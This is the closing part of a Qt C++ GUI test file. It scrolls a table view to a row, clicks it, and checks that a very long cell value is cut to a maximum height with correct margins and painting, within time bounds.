    // The user turns the wheel until the row shows, then presses it.
    QScrollBar *bar = view->verticalScrollBar();
    const int target = cellIndex.row();
    // One wheel notch down each turn, until the row reaches the top or the scroll bar its end.
    while (view->indexAt(QPoint(10, 1)).row() < target && bar->value() < bar->maximum()) {
        const QPoint centre = view->viewport()->rect().center();
        QWheelEvent wheel(centre, view->viewport()->mapToGlobal(centre), QPoint(), QPoint(0, -120), Qt::NoButton,
                          Qt::NoModifier, Qt::NoScrollPhase, false);
        QCoreApplication::sendEvent(view->viewport(), &wheel);
        view->viewport()->repaint();
    }
    // Puts the row at the top however the wheel left it.
    view->scrollTo(cellIndex, QAbstractItemView::PositionAtTop);
    view->viewport()->repaint();
    QVERIFY_STEP_WITHIN(step, BoundMs, "scrolling to the row");
    // Eight pixels inside the cell's top left corner.
    const QPoint inCell = view->visualRect(cellIndex).topLeft() + QPoint(8, 8);
    QTest::mousePress(view->viewport(), Qt::LeftButton, {}, inCell);
    view->viewport()->repaint();
    QVERIFY_STEP_WITHIN(step, BoundMs, "a press on the row");
    QTest::mouseRelease(view->viewport(), Qt::LeftButton, {}, inCell);
    view->viewport()->repaint();
    QVERIFY_STEP_WITHIN(step, BoundMs, "the release");
    // Away from the row, which then shows as any other.
    view->clearSelection();
    // Neither selection nor hover paints the cell, so its background is white, as the pixel check
    // expects.
    view->setCurrentIndex(QModelIndex());
    QTest::mouseMove(view->viewport(), QPoint(view->viewport()->width() - 2, view->viewport()->height() - 2));

    // What the cell shows: as many lines as the tallest cell holds, each
    // inked, inside its margins; the row exactly that tall.
    const QRect cell = view->visualRect(cellIndex);
    // Room inside the cell's margins, as in longWordsShowWhole.
    const int room = cell.width() - CellMargins.left() - CellMargins.right();
    // Only 30 000 characters are laid out: more than enough to pass MaxHeight, the check below
    // shows.
    testsupport::CellLines expected(payload.left(30000), view->font(), room);
    qsizetype shown = 0;
    // Counts the lines whose bottom lies within MaxHeight.
    while (shown < expected.count()
           && expected.lines[shown].top + expected.lines[shown].height <= CellTextLayout::MaxHeight)
        ++shown;
    // The value must be cut, or the test shows nothing about long values.
    QVERIFY(shown < expected.count());
    // Only the lines shown stay; the height is the last one's bottom.
    expected.lines.resize(shown);
    expected.height = expected.lines.last().top + expected.lines.last().height;
    // Plus top and bottom margins, as elsewhere.
    const int needed = qCeil(expected.height) + CellMargins.top() + CellMargins.bottom();
    QVERIFY2(cell.height() == needed,
             qPrintable(QStringLiteral("row of %1 px; %2 lines need %3 px").arg(cell.height()).arg(shown).arg(needed)));
    const QImage image = view->viewport()->grab().toImage();
    const QString fault = testsupport::cellPaintFault(image, cell, CellMargins, expected, Qt::white);
    QVERIFY2(fault.isEmpty(), qPrintable(fault));
    // The cell shows a cut, but the model keeps the whole value.
    QCOMPARE(cellIndex.data().toString(), payload);
    // Checking the cell, painting included, fits the bound too.
    QVERIFY_STEP_WITHIN(step, BoundMs, "checking what the cell shows");
}

QTEST_MAIN(TestSearch)
#include "tst_search.moc"
